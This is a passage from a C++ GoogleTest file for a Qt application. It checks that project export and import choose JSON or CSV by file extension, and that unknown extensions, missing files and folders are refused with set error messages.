    for (std::size_t i = 0; i < back->Items.size(); ++i) {
        EXPECT_EQ(back->Items[i]->Name, project.Items[i]->Name);
        EXPECT_EQ(back->Items[i]->Comments, project.Items[i]->Comments);
    }
}

// The extension chooses the form; a file that is none is refused, and
// nothing is written.
TEST(Interchange, FilesByExtension) {
    QTemporaryDir folder;
    // Six factors, the count each import below must find.
    const auto project = MixedProject({{"Grow", {{0, 1}}}});
    // The extension is matched regardless of case, as "p.CSV" shows; each form is written, then
    // imported from the same file.
    for (const char* name : {"p.json", "p.CSV"}) {
        ExportProject(*project, folder.filePath(name));
        EXPECT_EQ(ImportProject(folder.filePath(name))->Items.size(), 6u) << name;
    }
    const QString unknown = "The format follows the extension of the file: json, csv.";
    // An unknown extension is refused before anything is written, so the file must not exist
    // afterwards.
    EXPECT_EQ(ErrorOf([&] { ExportProject(*project, folder.filePath("p.txt")); }), unknown);
    EXPECT_FALSE(QFile::exists(folder.filePath("p.txt")));
    EXPECT_EQ(ErrorOf([&] { ImportProject(folder.filePath("p.txt")); }), unknown);
    // A missing file and a folder with a .json name both fail when opening, with the same message
    // prefix.
    EXPECT_TRUE(ErrorOf([&] {
                    ImportProject(folder.filePath("none.json"));
                }).startsWith("The file cannot be opened: "));
    ASSERT_TRUE(QDir(folder.path()).mkdir("folder.json"));
    EXPECT_TRUE(ErrorOf([&] {
                    ImportProject(folder.filePath("folder.json"));
                }).startsWith("The file cannot be opened: "));
}
